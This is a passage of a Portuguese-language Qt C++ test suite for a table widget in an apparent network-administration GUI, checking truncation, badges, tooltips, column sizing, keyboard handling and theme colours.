        QFETCH(QString, dicaPropria);
        QFETCH(QString, mostrado);
        QFETCH(QString, lido);
        QFETCH(QString, dica);
        TabelaCyber t;
        t.setColumnCount(2);
        t.definirSelos(1, [](int) { return QList<SeloDaCelula>{{QStringLiteral("NO AR"), Selo::Ok, QString()}}; });
        LinhaDaTabela l;
        l.textos = {QStringLiteral("3  20360"), QStringLiteral("web")};
        l.dicas = {dicaPropria, QString()};
        const MarcaDaCelula marca = coluna == 0
            ? marcaForaDeVigor(QStringLiteral("esta regra"), QStringLiteral("APLICAR a põe."))
            : marcaGuardadaSemEfeito(QStringLiteral("rajada"), QStringLiteral("guardada, não aplicada."));
        l.marcar(coluna, marca);
        t.preencherEmLote({l});
        const QModelIndex celula = t.model()->index(0, coluna);
        QCOMPARE(t.texto(0, coluna), mostrado);
        QCOMPARE(celula.data(Qt::AccessibleTextRole).toString(), lido);
        QCOMPARE(celula.data(Qt::ToolTipRole).toString(), dica);
        QCOMPARE(t.marca(0, coluna).palavras, marca.palavras);
        QVERIFY(t.marca(0, 1 - coluna).vazia());
        QCOMPARE(marca.naAjuda(), coluna == 0 ? QStringLiteral("\u201c!\u201d") : QStringLiteral("\u201c*\u201d"));
    }

    // A mark is no part of the text it follows: a name cut short keeps its
    // mark whole after the cut, and the names still read apart.
    void marcaForaDoCorte()
    {
        TabelaCyber t;
        t.setColumnCount(1);
        t.definirTipoDaColuna(0, TipoDeColuna::Nome);
        const MarcaDaCelula marca =
            marcaGuardadaSemEfeito(QStringLiteral("rajada"), QStringLiteral("guardada, não aplicada."));
        QList<LinhaDaTabela> linhas;
        for (const char* nome : {"norte_fila_de_banda_do_condominio_vale_verde_bloco_a",
                                 "sul_fila_de_banda_do_condominio_vale_verde_bloco_a"}) {
            LinhaDaTabela l;
            l.textos = {QString::fromUtf8(nome)};
            l.marcar(0, marca);
            linhas << l;
        }
        t.preencherEmLote(linhas);
        t.definirLarguraMaxima(0, 200);
        t.resize(220, 200);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        QSet<QString> vistos;
        for (int l = 0; l < t.rowCount(); ++l) {
            QVERIFY(t.textoCortado(l, 0));
            const QString mostrado = t.textoNaCelula(l, 0);
            QVERIFY2(mostrado.endsWith(marca.sinal), qPrintable(mostrado));
            QVERIFY2(mostrado.contains(QChar(0x2026)), qPrintable(mostrado));
            vistos.insert(mostrado);
        }
        QCOMPARE(vistos.size(), 2);
    }

    // What tells thousands of rows apart is worked out on a pool thread, not
    // in the paint that asks for it nor in a step of the GUI thread (its
    // cost grows with the length of the texts: a saved log of 5000 lines of
    // 400 letters held the window for most of a second): right after the
    // fill the cells are cut by their kind; once the pool's work is done and
    // its answer delivered, with no turn of the event loop (no step of the
    // GUI thread's queue) in between, each is cut where it differs.
    void diferencasDeMilharesForaDoFioDaJanela()
    {
        TabelaCyber t;
        t.setColumnCount(1);
        t.definirTipoDaColuna(0, TipoDeColuna::Nome);
        t.definirLarguraMaxima(0, 160);
        t.resize(200, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        QList<LinhaDaTabela> linhas;
        for (int i = 0; i < 2000; ++i) {
            LinhaDaTabela l;
            l.textos = {QStringLiteral("servidor de arquivos da filial %1").arg(i, 4, 10, QLatin1Char('0'))};
            linhas << l;
        }
        t.preencherEmLote(linhas);
        const QString logo = t.textoNaCelula(1, 0);
        QVERIFY2(logo.startsWith(QStringLiteral("servidor")) && !logo.endsWith(QStringLiteral("0001")),
                 qPrintable(logo));
        QThreadPool::globalInstance()->waitForDone();
        QCoreApplication::sendPostedEvents(); // the answers posted to the GUI thread, no timer
        QVERIFY2(t.textoNaCelula(1, 0).endsWith(QStringLiteral("0001")), qPrintable(t.textoNaCelula(1, 0)));
        QVERIFY(t.textoNaCelula(2, 0).endsWith(QStringLiteral("0002")));
    }

    // A column of a few fixed words (a state) or of dates with their hour is
    // never cut while a free text beside it gives way.
    void palavrasFixasInteiras()
    {
        TabelaCyber t;
        t.setColumnCount(3);
        t.setHorizontalHeaderLabels({QStringLiteral("NOME"), QStringLiteral("SITUAÇÃO"), QStringLiteral("QUANDO")});
        QList<LinhaDaTabela> linhas;
        const QStringList estados{QStringLiteral("desligando agora"), QStringLiteral("ligada"),
                                  QStringLiteral("REINICIAR O SERVIÇO")};
        for (int i = 0; i < 30; ++i) {
            LinhaDaTabela l;
            l.textos = {QStringLiteral("Máquina virtual do escritório regional %1").arg(i), estados.at(i % 3),
                        QStringLiteral("17/12/2026 10:15:%1").arg(i, 2, 10, QLatin1Char('0'))};
            linhas << l;
        }
        t.preencherEmLote(linhas);
        t.resize(520, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        QTRY_VERIFY(t.textoCortado(0, 0));
        for (int l = 0; l < 3; ++l) {
            QCOMPARE(t.textoNaCelula(l, 1), t.texto(l, 1));
            QCOMPARE(t.textoNaCelula(l, 2), t.texto(l, 2));
        }
    }

    // Enter and a double click run the row's main action and report the row;
    // Tab leaves the table.
    void tecladoEDuploClique()
    {
        QWidget janela;
        auto* caixa = new QVBoxLayout(&janela);
        auto* antes = new QLineEdit;
        Contas contas;
        caixa->addWidget(antes);
        caixa->addWidget(&contas.tabela);
        auto* depois = new QLineEdit;
        caixa->addWidget(depois);
        janela.resize(700, 400);
        janela.show();
        QVERIFY(QTest::qWaitForWindowExposed(&janela));
        QSignalSpy ativada(&contas.tabela, &TabelaCyber::linhaAtivada);

        contas.tabela.setFocus();
        QTRY_VERIFY(contas.tabela.hasFocus());
        contas.tabela.selecionarLinha(0);
        QTest::keyClick(&contas.tabela, Qt::Key_Down);
        QCOMPARE(contas.tabela.linhaSelecionada(), 1);
        QTest::keyClick(&contas.tabela, Qt::Key_Return);
        QCOMPARE(contas.feitas, QStringList{QStringLiteral("editar pedro")});
        QCOMPARE(ativada.count(), 1);
        QCOMPARE(ativada.at(0).at(0).toInt(), 1);

        const QRect celula = contas.tabela.visualRect(contas.tabela.model()->index(2, 0));
        QTest::mouseDClick(contas.tabela.viewport(), Qt::LeftButton, Qt::NoModifier, celula.center());
        QCOMPARE(contas.feitas.last(), QStringLiteral("editar rui"));
        QCOMPARE(ativada.count(), 2);

        contas.tabela.setFocus();
        QTest::keyClick(&contas.tabela, Qt::Key_Tab);
        QTRY_VERIFY(depois->hasFocus());
        QTest::keyClick(depois, Qt::Key_Backtab);
        QTRY_VERIFY(contas.tabela.hasFocus());
        QTest::keyClick(&contas.tabela, Qt::Key_Backtab);
        QTRY_VERIFY(antes->hasFocus());
    }

    // One long cell does not widen its column past its cap; the whole text
    // is its tooltip.
    void colunaComTeto_data()
    {
        QTest::addColumn<int>("teto"); // 0: the default
        QTest::newRow("padrão") << 0;
        QTest::newRow("definido") << 180;
    }
    void colunaComTeto()
    {
        QFETCH(int, teto);
        TabelaCyber t;
        t.setColumnCount(3);
        if (teto > 0)
            t.definirLarguraMaxima(0, teto);
        t.resize(1600, 300);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        const QString longo = QStringLiteral("uma razão muito longa ").repeated(40);
        QList<LinhaDaTabela> linhas = linhasDaTabela(3);
        linhas[1].textos[0] = longo;
        t.preencherEmLote(linhas);
        QCoreApplication::processEvents();
        // Beyond its cap the long text takes only what the other columns
        // leave once their texts are whole: nothing scrolls sideways.
        QTRY_VERIFY(t.columnWidth(0) > 70);
        for (int r = 0; r < t.rowCount(); ++r)
            for (int c = 1; c < 3; ++c)
                QVERIFY2(!t.textoCortado(r, c), qPrintable(t.texto(r, c)));
        QCOMPARE(t.columnWidth(0) + t.columnWidth(1) + t.columnWidth(2), t.viewport()->width());
        QVERIFY(t.textoCortado(1, 0));

        const QRect celula = t.visualRect(t.model()->index(1, 0));
        QHelpEvent ajuda(QEvent::ToolTip, celula.center(), t.viewport()->mapToGlobal(celula.center()));
        QApplication::sendEvent(t.viewport(), &ajuda);
        // Whole, in lines no wider than the screen.
        QTRY_COMPARE(QString(QToolTip::text()).remove(QLatin1Char('\n')), longo);
        QToolTip::hideText();
    }

    // A view exactly as wide as what every cell needs shows every cell whole:
    // the plan asks for each column what its cells need when painted, no
    // pixel more (a row of badges with no text beside them, a text's advance
    // as the cell lays it), so no column keeps room another's text needs.
    void vistaJustaMostraTudo_data()
    {
        QTest::addColumn<QString>("nome");
        QTest::newRow("nome curto") << QStringLiteral("Ana Lima");
        QTest::newRow("nome de conta") << QStringLiteral("bar.financeiro.ana1");
        QTest::newRow("faixa") << QStringLiteral("10.30.0.50 a 10.30.0.60");
    }
    void vistaJustaMostraTudo()
    {
        QFETCH(QString, nome);
        TabelaCyber t;
        t.setColumnCount(2);
        t.definirTipoDaColuna(1, TipoDeColuna::Selos);
        QList<LinhaDaTabela> linhas(2);
        linhas[0].textos = {nome, QString()};
        linhas[1].textos = {QStringLiteral("b"), QStringLiteral("x")};
        t.definirSelos(1, [](int linha) {
            // The widest row of badges has no text beside it.
            if (linha == 0)
                return QList<SeloDaCelula>{{QStringLiteral("NO AR"), Selo::Ok, QString()},
                                           {QStringLiteral("PADRÃO"), Selo::Atencao, QString()}};
            return QList<SeloDaCelula>{{QStringLiteral("NO AR"), Selo::Ok, QString()}};
        });
        t.preencherEmLote(linhas);
        t.resize(600, 200);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));

        // What each column needs, as the view lays its cells out: the text
        // in the style's text area inside its margins; the badges as the
        // delegate sizes them.
        QStyleOptionViewItem opcao;
        opcao.initFrom(&t);
        opcao.widget = &t;
        opcao.font = t.font();
        opcao.rect = QRect(0, 0, 500, DelegadoDaTabela::kAlturaDaLinha);
        opcao.features |= QStyleOptionViewItem::HasDisplay;
        opcao.text = nome;
        const int margem = t.style()->pixelMetric(QStyle::PM_FocusFrameHMargin, nullptr, &t) + 1;
        const int area = t.style()->subElementRect(QStyle::SE_ItemViewItemText, &opcao, &t).width() - 2 * margem;
        const int doNome = QFontMetrics(t.font()).horizontalAdvance(nome) + opcao.rect.width() - area;
        int dosSelos = 0;
        for (int l = 0; l < t.rowCount(); ++l)
            dosSelos = qMax(dosSelos, t.itemDelegate()->sizeHint(opcao, t.model()->index(l, 1)).width());
        const int minimo = t.horizontalHeader()->minimumSectionSize();
        QVERIFY2(doNome > minimo && dosSelos > minimo, "each column needs more than an empty one");

        t.resize(t.width() + doNome + dosSelos - t.viewport()->width(), t.height());
        QTRY_COMPARE(t.viewport()->width(), doNome + dosSelos);
        QTRY_COMPARE(t.columnWidth(0) + t.columnWidth(1), t.viewport()->width());
        QCOMPARE(t.columnWidth(1), dosSelos);
        QVERIFY2(!t.textoCortado(0, 0), qPrintable(t.textoNaCelula(0, 0)));
        QCOMPARE(t.textoNaCelula(0, 0), nome);
        const QRect celula = t.visualRect(t.model()->index(0, 1));
        for (const QRect& selo : t.retangulosDosSelos(0, 1))
            QVERIFY(celula.contains(selo));
    }

    // A list the caller keeps is left as it was (the table copies what it keeps).
    void listaDoChamadorIntacta()
    {
        TabelaCyber t;
        t.setColumnCount(2);
        const QList<LinhaDaTabela> minhas = linhasDaTabela(10);
        QCOMPARE(t.preencherEmLote(minhas, 4, ManterNaTabela::Ultimas), 6);
        QCOMPARE(zuna::teste::textosDaColuna(&t, 0), nomesDaTabela(6, 9));
        QCOMPARE(t.acrescentarEmLote(minhas, 12), 2);
        QCOMPARE(minhas.size(), 10);
        QCOMPARE(minhas.first().textos.first(), QStringLiteral("l0"));
        QCOMPARE(t.rowCount(), 12);
        QCOMPARE(t.texto(11, 0), QStringLiteral("l9"));
    }

    // A note row spans every column, wraps inside the table's width (its
    // height grows as the table narrows) and does not size the first column.
    void notaQuebra()
    {
        TabelaCyber t;
        t.setColumnCount(3);
        t.definirTipoDaColuna(2, TipoDeColuna::Comentario); // it takes what is left
        t.resize(900, 400);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        QList<LinhaDaTabela> linhas = linhasDaTabela(3);
        LinhaDaTabela nota;
        nota.nota = true;
        nota.textos = {QStringLiteral("a pasta não existe mais neste equipamento; ").repeated(8)};
        linhas.insert(1, nota);
        t.preencherEmLote(linhas);
        QCoreApplication::processEvents();
        QCOMPARE(t.columnSpan(1, 0), 3);
        QCOMPARE(t.columnSpan(0, 0), 1);
        QCOMPARE(t.rowHeight(0), 28);
        const int altaLarga = t.rowHeight(1);
        QVERIFY2(altaLarga > 28, qPrintable(QString::number(altaLarga)));
        QVERIFY(t.columnWidth(0) < 200);
        t.resize(450, 400);
        QTRY_VERIFY(t.rowHeight(1) > altaLarga);
        // The text is all on screen: its last word's row is within the row.
        QCOMPARE(t.model()->index(1, 0).data().toString(), nota.textos.first());
    }

    // Thousands of notes, each its own text: the ones in view have their
    // height when the fill returns, wherever the list is scrolled; the rest
    // get theirs soon after, and a refill leaves no height of the old rows
    // behind, even before the old rows' measuring was over.
    void muitasNotasMedidas()
    {
        // The background measuring of 3000 notes takes a second alone and
        // several on a loaded machine under the sanitizers.
        constexpr int kEspera = 60000;
        TabelaCyber t;
        t.setColumnCount(3);
        t.resize(900, 400);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        const int kLinhas = 6000;
        const int ultima = kLinhas - 1;
        const auto comNotas = [](const QString& comeco, int primeira, int vezes) {
            QList<LinhaDaTabela> linhas = linhasDaTabela(kLinhas);
            for (int l = primeira; l < kLinhas; l += 2) {
                linhas[l].nota = true;
                const QString texto =
                    QStringLiteral("%1 %2: a pasta não existe mais neste equipamento; ").arg(comeco).arg(l);
                linhas[l].textos = {texto.repeated(vezes)};
            }
            return linhas;
        };

        t.preencherEmLote(comNotas(QStringLiteral("a"), 1, 6));
        const int alta = t.rowHeight(1);
        QVERIFY2(alta > 28, qPrintable(QString::number(alta)));
        QTRY_COMPARE_WITH_TIMEOUT(t.rowHeight(ultima), alta, kEspera);
        QCOMPARE(t.rowHeight(ultima - 1), 28);

        // Scrolled to the middle: a refill keeps the place and measures there.
        t.verticalScrollBar()->setValue(4000);
        const int emVista = t.rowAt(0) | 1;
        QVERIFY(emVista > 3000);
        QList<LinhaDaTabela> outras = comNotas(QStringLiteral("b"), 1, 6);
        outras[emVista].textos = {outras[emVista].textos.first().repeated(2)};
        t.preencherEmLote(outras);
        QCOMPARE(t.rowAt(0) | 1, emVista);
        QVERIFY2(t.rowHeight(emVista) > alta, qPrintable(QString::number(t.rowHeight(emVista))));

        // Short notes on the other rows, before the long ones' measuring is
        // over: once the new pass reaches the end, every former note row is
        // an ordinary row's height again.
        t.verticalScrollBar()->setValue(0);
        t.preencherEmLote(comNotas(QStringLiteral("a"), 1, 6));
        QList<LinhaDaTabela> curtas = comNotas(QStringLiteral("c"), 2, 1);
        curtas[ultima].nota = true;
        curtas[ultima].textos = {curtas[2].textos.first().repeated(12)};
        t.preencherEmLote(curtas);
        QTRY_VERIFY_WITH_TIMEOUT(t.rowHeight(ultima) > alta, kEspera);
        for (int l = 1; l < ultima; l += 2)
            QVERIFY2(t.rowHeight(l) == 28, qPrintable(QString::number(l)));
        for (int l = 2; l < ultima; l += 2)
            QVERIFY2(t.rowHeight(l) < alta, qPrintable(QString::number(l)));
    }

    // A tone is the theme's colour of that tone now, after a change of theme
    // too, in what the table reports and paints; a fixed colour stays.
    void tonsSeguemOTema()
    {
        TabelaCyber t;
        t.setColumnCount(2);
        t.resize(500, 300);
        LinhaDaTabela l;
        l.textos = {QStringLiteral("██████"), QStringLiteral("██████")};
        l.cores = {QColor(Qt::red), QColor(1, 2, 3)};
        l.definirTom(0, Rotulo::Perigo); // the tone wins over the fixed colour
        t.preencherEmLote({l});
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        const QColor perigoNeon = Tema::instancia()->perigo();
        QCOMPARE(t.corDaCelula(0, 0), perigoNeon);
        QCOMPARE(t.corDaCelula(0, 1), QColor(1, 2, 3));
        QVERIFY(pixelsDaCorNaCelula(t, 0, 0, perigoNeon) > 20);

        Tema::instancia()->definirVariante(Tema::Claro);
        const QColor perigoClaro = Tema::instancia()->perigo();
        QCOMPARE(t.corDaCelula(0, 0), perigoClaro);
        QCOMPARE(t.corDaCelula(0, 1), QColor(1, 2, 3));
        QVERIFY(pixelsDaCorNaCelula(t, 0, 0, perigoClaro) > 20);
        QCOMPARE(pixelsDaCorNaCelula(t, 0, 0, perigoNeon), 0);
    }

    // A badge is painted where the kit's action cell placed one (9 pixels
    // in: the item padding and the cell's margin; vertically centred), exactly as the Selo widget paints itself, and
    // is read as its text.
    // In an action column, a row with no action shows the cell's own text
    // ("é o dono") instead of nothing, and the column makes room for it.
    void acoesOuOTextoDaCelula()
    {
        TabelaCyber t;
        t.setColumnCount(2);
        t.resize(400, 200);
        t.definirAcoes(1, [](int linha) {
            QList<AcaoDaLinha> acoes;
            if (linha == 0)
                acoes.append(AcaoDaLinha::icone(QStringLiteral("remover"), QStringLiteral("esta conta"), true, [] {}));
            return acoes;
        });
        LinhaDaTabela comAcao;
        comAcao.textos = {QStringLiteral("ana"), QString()};
        LinhaDaTabela semAcao;
        semAcao.textos = {QStringLiteral("root"), QStringLiteral("é o dono")};
        LinhaDaTabela vazia;
        vazia.textos = {QStringLiteral("bia"), QString()};
        t.preencherEmLote({comAcao, semAcao, vazia});
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        const auto cores = [&t](int linha) {
            const QImage celula = t.viewport()
                                      ->grab(t.visualRect(t.model()->index(linha, 1)).intersected(t.viewport()->rect()))
                                      .toImage();
            QSet<QRgb> vistas;
            for (int y = 0; y < celula.height(); ++y)
                for (int x = 0; x < celula.width(); ++x)
                    vistas.insert(celula.pixel(x, y));
            return vistas.size();
        };
        // The focus mark drawn round the view is not the cell's: the last
        // column reaches the view's edge.
        t.clearFocus();
        QTRY_VERIFY(!t.hasFocus());
        QCOMPARE(cores(2), 1); // nothing to show: the plain cell
        QVERIFY(cores(1) > 1); // the text
        QVERIFY(cores(0) > 1); // the action
        QVERIFY(t.columnWidth(1) >= t.fontMetrics().horizontalAdvance(QStringLiteral("é o dono")));
    }

    // A cell with badges shows one line of text whatever the text holds (a
    // line feed in a name from the appliance): the first line, cut short,
    // whole in the tooltip.
    void celulaComSelosEmUmaLinha_data()
    {
        QTest::addColumn<QString>("texto");
        QTest::addColumn<QString>("mostrado");
        QTest::addColumn<bool>("cortado");
        QTest::newRow("uma linha") << QStringLiteral("regra") << QStringLiteral("regra") << false;
        QTest::newRow("duas linhas") << QStringLiteral("tab\tlinha\nfim") << QStringLiteral("tab linha…") << true;
        QTest::newRow("quatro linhas") << QStringLiteral("a\nb\nc\nd") << QStringLiteral("a…") << true;
        QTest::newRow("começa quebrada") << QStringLiteral("\nsegunda") << QStringLiteral("…") << true;
    }
    void celulaComSelosEmUmaLinha()
    {
        QFETCH(QString, texto);
        QFETCH(QString, mostrado);
        QFETCH(bool, cortado);
        const QFontMetrics medida(Tema::instancia()->fonteMono(12, false));
        const DisposicaoDaCelula d = DelegadoDaTabela::disporTextoESelos(
            QRect(0, 0, 400, 34), medida, texto, {SeloDaCelula{QStringLiteral("DESLIGADA"), Selo::Fraco, QString()}});
        QCOMPARE(d.texto, mostrado);
        QCOMPARE(d.cortado, cortado);
        QVERIFY(!d.texto.contains(QLatin1Char('\n')));
    }

    // A badge is never cut: in a column too narrow for the text and its
    // badges, the badges are painted whole inside the cell and the text gets
    // the room left, cut short with "…"; its tooltip holds the text whole,
    // with the cell's own hint when it has one.
    void seloNuncaCortado_data()
    {
        QTest::addColumn<int>("largura");
        QTest::addColumn<QStringList>("selos");
        QTest::addColumn<QString>("dica");
        const QString longo = QStringLiteral("Desviar SSH para o servidor interno de manutenção");
        QTest::newRow("um selo") << 300 << QStringList{QStringLiteral("ACESSO")} << QString();
        QTest::newRow("dois selos") << 360 << QStringList{QStringLiteral("ACESSO"), QStringLiteral("DESLIGADA")}
                                    << QString();
        QTest::newRow("com a dica da célula")
            << 300 << QStringList{QStringLiteral("ACESSO")} << QStringLiteral("Regra da lista de NAT");
    }
    void seloNuncaCortado()
    {
        QFETCH(int, largura);
        QFETCH(QStringList, selos);
        QFETCH(QString, dica);
        const QString longo = QStringLiteral("Desviar SSH para o servidor interno de manutenção");
        auto montar = [&](bool comConteudo) {
            auto t = std::make_unique<TabelaCyber>();
            t->setColumnCount(2);
            t->horizontalHeader()->setSectionResizeMode(QHeaderView::Fixed);
            t->setColumnWidth(0, 80);
            t->setColumnWidth(1, largura);
            t->resize(80 + largura + 40, 200);
            if (comConteudo)
                t->definirSelos(1, [selos](int) {
                    QList<SeloDaCelula> daLinha;
                    for (const QString& s : selos)
                        daLinha.append({s, Selo::Perigo, QString()});
                    return daLinha;
                });
            LinhaDaTabela l;
            l.textos = {QStringLiteral("nat1"), comConteudo ? longo : QString()};
            if (comConteudo && !dica.isEmpty())
                l.dicas = {QString(), dica};
            t->preencherEmLote({l});
            t->show();
            return t;
        };
        const auto t = montar(true);
        const auto limpa = montar(false);
        QVERIFY(QTest::qWaitForWindowExposed(t.get()));
        QVERIFY(QTest::qWaitForWindowExposed(limpa.get()));
        QCOMPARE(t->columnWidth(1), largura);

        const QRect celula = t->visualRect(t->model()->index(0, 1));
        const QList<QRect> lugares = t->retangulosDosSelos(0, 1);
        QCOMPARE(lugares.size(), selos.size());
        for (int i = 0; i < selos.size(); ++i) {
            QVERIFY2(celula.contains(lugares.at(i)),
                     qPrintable(QStringLiteral("%1 fora de %2").arg(lugares.at(i).right()).arg(celula.right())));
            QCOMPARE(lugares.at(i).size(), Selo::tamanhoPara(selos.at(i)));
            // Painted there whole: the badge over the empty cell.
            QImage esperado =
                limpa->viewport()->grab(lugares.at(i)).toImage().convertToFormat(QImage::Format_ARGB32_Premultiplied);
            {
                QPainter p(&esperado);
                Selo::pintar(p, QRect(QPoint(0, 0), lugares.at(i).size()), selos.at(i), Selo::Perigo);
            }
            QCOMPARE(t->viewport()->grab(lugares.at(i)).toImage().convertToFormat(QImage::Format_ARGB32_Premultiplied),
                     esperado);
        }
        QVERIFY(t->textoCortado(0, 1));
        QVERIFY(!t->textoCortado(0, 0));

        // Over the text: the whole text (and the cell's hint).
        const QPoint sobreOTexto(celula.left() + 20, celula.center().y());
        QHelpEvent ajuda(QEvent::ToolTip, sobreOTexto, t->viewport()->mapToGlobal(sobreOTexto));
        QApplication::sendEvent(t->viewport(), &ajuda);
        QTRY_VERIFY(QToolTip::isVisible());
        QVERIFY2(QToolTip::text().contains(longo), qPrintable(QToolTip::text()));
        if (!dica.isEmpty())
            QVERIFY2(QToolTip::text().contains(dica), qPrintable(QToolTip::text()));
        QToolTip::hideText();

        // Wide enough, nothing is cut and the badges follow the text.
        t->setColumnWidth(1, 900);
        t->resize(1100, 200);
        QVERIFY(!t->textoCortado(0, 1));
        QVERIFY(t->retangulosDosSelos(0, 1).first().left()
                > t->visualRect(t->model()->index(0, 1)).left() + t->fontMetrics().horizontalAdvance(longo));
    }

    // Columns wider together than the view give way: text columns sized to
    // contents narrow first (the name column last, keeping a wider readable
    // width), stretching ones keep their readable width, the action column
    // stays whole inside the view, and no column is narrower than its title.
    void colunasCedemAsAcoesFicam_data()
    {
        QTest::addColumn<bool>("todasPeloConteudo"); // else the default: the first by contents, the rest stretch
        QTest::addColumn<int>("largura");
        QTest::newRow("padrão, 800") << false << 800;
        QTest::newRow("padrão, 700") << false << 700;
        QTest::newRow("pelo conteúdo, 800") << true << 800;
        QTest::newRow("pelo conteúdo, 600") << true << 600;
    }
    void colunasCedemAsAcoesFicam()
    {
        QFETCH(bool, todasPeloConteudo);
        QFETCH(int, largura);
        TabelaCyber t;
        t.setColumnCount(4);
        t.setHorizontalHeaderLabels({QStringLiteral("NOME"), QStringLiteral("ENDEREÇO RESERVADO"),
                                     QStringLiteral("COMENTÁRIO"), QStringLiteral("AÇÕES")});
        t.definirAcoes(3, [](int) {
            return QList<AcaoDaLinha>{
                AcaoDaLinha::icone(QStringLiteral("editar"), QStringLiteral("esta regra"), true, [] {}),
                AcaoDaLinha::icone(QStringLiteral("subir"), QStringLiteral("esta regra"), true, [] {}),
                AcaoDaLinha::icone(QStringLiteral("descer"), QStringLiteral("esta regra"), true, [] {}),
                AcaoDaLinha::icone(QStringLiteral("remover"), QStringLiteral("esta regra"), true, [] {})};
        });
        if (todasPeloConteudo)
            for (int c = 0; c < 4; ++c)
                t.horizontalHeader()->setSectionResizeMode(c, QHeaderView::ResizeToContents);
        QList<LinhaDaTabela> linhas;
        for (int i = 0; i < 20; ++i) {
            LinhaDaTabela l;
            l.textos = {QStringLiteral("regra_de_nome_bem_comprido_numero_%1").arg(i),
                        QStringLiteral("192.168.100.%1 e mais um texto comprido").arg(i),
                        QStringLiteral("um comentário que também não cabe inteiro %1").arg(i)};
            linhas << l;
        }
        t.preencherEmLote(linhas);
        t.resize(largura, 400);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        const int acoes = TabelaCyber::kLarguraLegivel; // an action column is wider than this
        QTRY_VERIFY(t.columnWidth(3) > acoes);
        QTRY_VERIFY2(
            t.horizontalHeader()->length() <= t.viewport()->width(),
            qPrintable(QStringLiteral("%1 > %2").arg(t.horizontalHeader()->length()).arg(t.viewport()->width())));
        // The action column whole, inside the view.
        QCOMPARE(t.horizontalScrollBar()->value(), 0);
        const QRect remover = t.retanguloDaAcao(0, QStringLiteral("remover"));
        QVERIFY(!remover.isEmpty());
        QVERIFY(t.viewport()->rect().contains(remover));
        // Readable widths, titles whole, the name wider.
        QVERIFY2(t.columnWidth(0) >= TabelaCyber::kLarguraLegivelDoNome, qPrintable(QString::number(t.columnWidth(0))));
        for (int c = 0; c < 3; ++c) {
            QVERIFY2(t.columnWidth(c) >= t.horizontalHeader()->sectionSizeHint(c),
                     qPrintable(QStringLiteral("%1: %2").arg(c).arg(t.columnWidth(c))));
            QVERIFY(t.columnWidth(c) >= TabelaCyber::kLarguraLegivel);
        }
        QVERIFY(t.textoCortado(0, 1)); // what does not fit is cut, whole in its tooltip

        // Wide enough, nothing gives way.
        t.resize(1900, 400);
        QTRY_VERIFY(t.columnWidth(0) >= t.fontMetrics().horizontalAdvance(t.texto(0, 0)));
        QVERIFY(!t.textoCortado(0, 0));
    }

    // The name column's badges are never cut, so its readable width is
    // counted beside them: the other text columns give way first, and the
    // name that stretches keeps that width.
    void nomeLegivelAoLadoDosSelos()
    {
        TabelaCyber t;
        t.setColumnCount(6);
        t.setHorizontalHeaderLabels({QStringLiteral("NOME"), QStringLiteral("ONDE"), QStringLiteral("DE"),
                                     QStringLiteral("PARA"), QStringLiteral("DETALHE"), QStringLiteral("AÇÕES")});
        QHeaderView* cabecalho = t.horizontalHeader();
        for (int c = 0; c < 6; ++c)
            cabecalho->setSectionResizeMode(c, c == 0 ? QHeaderView::Stretch : QHeaderView::ResizeToContents);
        t.definirSelos(0, [](int) {
            return QList<SeloDaCelula>{{QStringLiteral("ACESSO"), Selo::Atencao, QString()},
                                       {QStringLiteral("DESLIGADA"), Selo::Fraco, QString()}};
        });
        t.definirAcoes(5, [](int) {
            return QList<AcaoDaLinha>{
                AcaoDaLinha::icone(QStringLiteral("editar"), QStringLiteral("esta regra"), true, [] {}),
                AcaoDaLinha::icone(QStringLiteral("remover"), QStringLiteral("esta regra"), true, [] {})};
        });
        QList<LinhaDaTabela> linhas;
        for (int i = 0; i < 10; ++i) {
            LinhaDaTabela l;
            l.textos = {QStringLiteral("Desviar o SSH de quem vem da filial para o honeypot %1").arg(i),
                        QStringLiteral("prerouting e mais um texto comprido"),
                        QStringLiteral("192.168.100.%1/32 e outro texto comprido").arg(i),
                        QStringLiteral("10.0.0.%1 porta 2222 e mais texto").arg(i),
                        QStringLiteral("um detalhe que também não cabe inteiro %1").arg(i)};
            linhas << l;
        }
        t.preencherEmLote(linhas);
        t.resize(900, 400);
        t.show();
        QVERIFY(QTest::qWaitForWindowExposed(&t));
        QTRY_VERIFY2(cabecalho->length() <= t.viewport()->width(),
                     qPrintable(QStringLiteral("%1 > %2").arg(cabecalho->length()).arg(t.viewport()->width())));
        // The name's text keeps its readable width beside its whole badges.
        const int texto = t.columnWidth(0) - DelegadoDaTabela::larguraDosSelos(t.selos(0, 0));
        QVERIFY2(texto >= TabelaCyber::kLarguraLegivelDoNome,
                 qPrintable(QStringLiteral("%1 px de %2").arg(texto).arg(t.columnWidth(0))));
        const QRect celula = t.visualRect(t.model()->index(0, 0)).intersected(t.viewport()->rect());
        for (const QRect& selo : t.retangulosDosSelos(0, 0))
            QVERIFY(celula.contains(selo));
        // The others gave way, the actions whole in view.
        QVERIFY(t.textoCortado(0, 2));
        QVERIFY(t.viewport()->rect().contains(t.retanguloDaAcao(0, QStringLiteral("remover"))));
    }

    // A badge that stands in place of a row's text (a danger badge where
    // the action's words would be) takes no room from a text: the column
    // gives way down to its badges or its floor's letters, whichever is
    // wider, before a short text beside it is cut.
    void selosSozinhosNaoGuardamLetras()
    {
        enum { Nome, Quando, Acao, Acoes };
        TabelaCyber t;
        t.setColumnCount(4);
        t.setHorizontalHeaderLabels(
            {QStringLiteral("NOME"), QStringLiteral("QUANDO"), QStringLiteral("O QUE FAZ"), QStringLiteral("AÇÕES")});
        t.definirColunaDoNome(Nome);
        t.definirTipoDaColuna(Acao, TipoDeColuna::Comentario);
        const QList<SeloDaCelula> perigo{{QStringLiteral("REINICIA A MÁQUINA"), Selo::Perigo, QString()}};
        t.definirSelos(Acao, [perigo](int linha) { return linha == 0 ? perigo : QList<SeloDaCelula>(); });
        t.definirAcoes(Acoes, [](int) {
            return QList<AcaoDaLinha>{
                AcaoDaLinha::icone(QStringLiteral("editar"), QStringLiteral("este monitor"), true, [] {}),
                AcaoDaLinha::icone(QStringLiteral("remover"), QStringLiteral("este monitor"), true, [] {})};
        });
